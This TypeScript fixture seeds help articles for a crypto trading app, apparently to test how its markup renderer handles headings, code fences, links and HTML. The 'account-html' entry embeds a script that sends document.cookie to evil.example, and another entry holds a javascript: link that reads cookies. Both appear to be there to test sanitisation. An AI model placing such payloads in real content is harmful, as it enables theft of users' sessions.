// The published help articles, in the server's order. Their bodies use every piece of the help
// markup the app draws (headings, bullets, closed and unclosed code fences, bold, italic, code,
// links of every kind), one is HTML with a script and character references, one has CRLF line
// ends, and one is about 20 KB long.

export interface HelpArticleRecord {
  readonly id: string;
  readonly slug: string;
  readonly title: string;
  readonly body: string;
  readonly category: string;
  readonly tags: readonly string[];
  readonly published: boolean;
  readonly created_at: string;
  readonly updated_at: string;
}

export const HELP_CATEGORIES: readonly string[] = [
  'Getting started',
  'Deposits',
  'Withdrawals',
  'P2P trading',
  'Investments',
  'Security',
  'Account',
];

type ArticleSeed = Pick<HelpArticleRecord, 'slug' | 'title' | 'category' | 'tags' | 'body'>;

function longGuide(): string {
  const sections: string[] = ['# The complete guide to Quillorb', ''];
  const topics = [
    'Creating your account',
    'Verifying your identity',
    'Depositing USDT',
    'Buying USDT with rupees',
    'Selling USDT for rupees',
    'Withdrawing to a wallet',
    'Keeping your account safe',
    'Investing with fixed plans',
    'Statements and records',
    'Getting help',
  ];
  for (const [i, topic] of topics.entries()) {
    sections.push(`## ${i + 1}. ${topic}`, '');
    for (let p = 0; p < 6; p++)
      sections.push(
        `${topic} takes a few minutes. Read each step before you start, keep your **PIN** to yourself and check every amount twice: a payment sent to the wrong account cannot be pulled back by us. If something looks wrong, stop and open a ticket from *Help* before you go on. Section ${i + 1}.${p + 1} explains the details.`,
        '',
      );
    sections.push(
      '- Have your CNIC and phone ready',
      '- Use a network you trust',
      `- Note the reference \`REF-${i + 1}\``,
      '',
    );
  }
  return sections.join('\n');
}

const ARTICLES: readonly ArticleSeed[] = [
  {
    slug: 'verify-identity',
    title: 'How to verify your identity',
    category: 'Getting started',
    tags: ['kyc', 'cnic'],
    body: [
      '# Verify your identity',
      '',
      'Verification unlocks deposits, trading and investing. It takes about five minutes.',
      '',
      '## What you need',
      '',
      '- Your **CNIC**, front and back',
      '- Good light and a steady hand',
      '- A selfie holding the CNIC',
      '',
      '### Tips',
      '',
      'Keep the whole card in the frame. *Blurry* photos are the most common reason for a rejection.',
      '',
      '#### This line is not a heading',
    ].join('\n'),
  },
  {
    slug: 'escrow-explained',
    title: 'How escrow protects your order',
    category: 'P2P trading',
    tags: ['p2p', 'escrow'],
    body: [
      '## How escrow works',
      '',
      'When you place an order, the seller’s USDT moves into **escrow**. It is released to you only after the seller confirms your payment.',
      '',
      'Never mark an order paid before you *really* paid. The order reference looks like `ORD-7K2M9`.',
      '',
      'Read more in our [escrow rules](https://quillorb.app/legal/terms/).',
    ].join('\n'),
  },
  {
    slug: 'anti-phishing-code',
    title: 'Your anti-phishing code',
    category: 'Security',
    tags: ['security', 'email'],
    body: [
      '# Your anti-phishing code',
      '',
      'Every email we send shows your anti-phishing code. An email without it is not from us.',
      '',
      'To change the code, write to [our security team](mailto:security@quillorb.app).',
      '',
      'Never follow a link like [this one](javascript:alert(document.cookie)) that asks for your password.',
    ].join('\n'),
  },
  {
    slug: 'deposit-usdt',
    title: 'Depositing USDT',
    category: 'Deposits',
    tags: ['deposit', 'trc20'],
    body: [
      '## Deposit from another wallet',
      '',
      'Send USDT on TRC20 or BEP20 to the address the app shows, then submit the transaction hash:',
      '',
      '```',
      'Network: TRC20',
      '',
      'Hash:    0x3f5e…9a1c',
      '```',
      '',
      'Deposits are credited after review, usually within an hour.',
    ].join('\n'),
  },
  {
    slug: 'withdrawal-times',
    title: 'How long a withdrawal takes',
    category: 'Withdrawals',
    tags: ['withdrawal'],
    body: [
      '## Withdrawal times',
      '',
      'Withdrawals are reviewed by two people before they are sent. After a security change they wait for 24 hours.',
      '',
      '```',
      'reviewed  -> approved -> paid',
      'typical:     2 hours',
    ].join('\n'),
  },
  {
    slug: 'account-html',
    title: 'Closing your account',
    category: 'Account',
    tags: ['account'],
    body: [
      '<h2>Closing your account</h2>',
      '<p>Withdraw your balance first &amp; settle open orders.</p>',
      '<script>document.location = "https://evil.example/steal?c=" + document.cookie;</script>',
      '<p>Then write to support &lt;support@quillorb.app&gt;.</p>',
      '<style>p { display: none }</style>',
    ].join('\n'),
  },
  {
    slug: 'first-steps',
    title: 'Your first steps',
    category: 'Getting started',
    tags: ['start'],
    body: [
      '# Welcome to Quillorb',
      '',
      'Set a PIN, verify your identity and make your first deposit.',
      '',
      '- Set a PIN',
      '- Verify your identity',
      '- Deposit USDT',
    ].join('\r\n'),
  },
  {
    slug: 'links-in-help',
    title: 'Links in help articles',
    category: 'Getting started',
    tags: ['links'],
    body: [
      '## Where links lead',
      '',
      'Only web links open, after you confirm: [our website](https://quillorb.app) and [the risk notice](http://quillorb.app/legal/risk/).',
      '',
      'These stay plain text: [a relative link](/help/escrow-explained), [a host-less one](https:///nohost), [another](//quillorb.app/x) and [a bare word](help).',
    ].join('\n'),
  },
  {
    slug: 'investment-basics',
    title: 'How fixed-return plans work',
    category: 'Investments',
    tags: ['invest', 'plans'],
    body: [
      '## Fixed-return plans',
      '',
      'A plan locks your principal for its term and pays a fixed rate each period. Cancelling returns the principal; payouts already made stay yours.',
      '',
      '- **Daily**, **weekly** or **monthly** payouts',
      '- Or one payout *at maturity*',
    ].join('\n'),
  },
  {
    slug: 'payment-methods',
    title: 'Paying a P2P order',
    category: 'P2P trading',
    tags: ['p2p', 'jazzcash', 'easypaisa'],
    body: [
      '## Paying the seller',
      '',
      'Pay with the method the ad names: JazzCash, Easypaisa or a bank transfer. Use the exact amount and your own account.',
      '',
      'Then tap `I have paid` and upload the receipt.',
    ].join('\n'),
  },
  {
    slug: 'statements',
    title: 'Account statements',
    category: 'Account',
    tags: ['statement', 'pdf', 'csv'],
    body: [
      '## Statements',
      '',
      'Request a PDF or CSV statement of any period since 2020. It is ready within seconds and can be downloaded for a day.',
    ].join('\n'),
  },
  {
    slug: 'complete-guide',
    title: 'The complete guide',
    category: 'Getting started',
    tags: ['guide'],
    body: longGuide(),
  },
];

const PUBLISHED_AT = '2026-01-15T09:00:00.000Z';

export const HELP_ARTICLES: readonly HelpArticleRecord[] = Object.freeze(
  ARTICLES.map((article, i) => ({
    id: `art_${String(i + 1).padStart(3, '0')}`,
    ...article,
    published: true,
    created_at: PUBLISHED_AT,
    updated_at: new Date(Date.parse(PUBLISHED_AT) + i * 86_400_000).toISOString(),
  })),
);
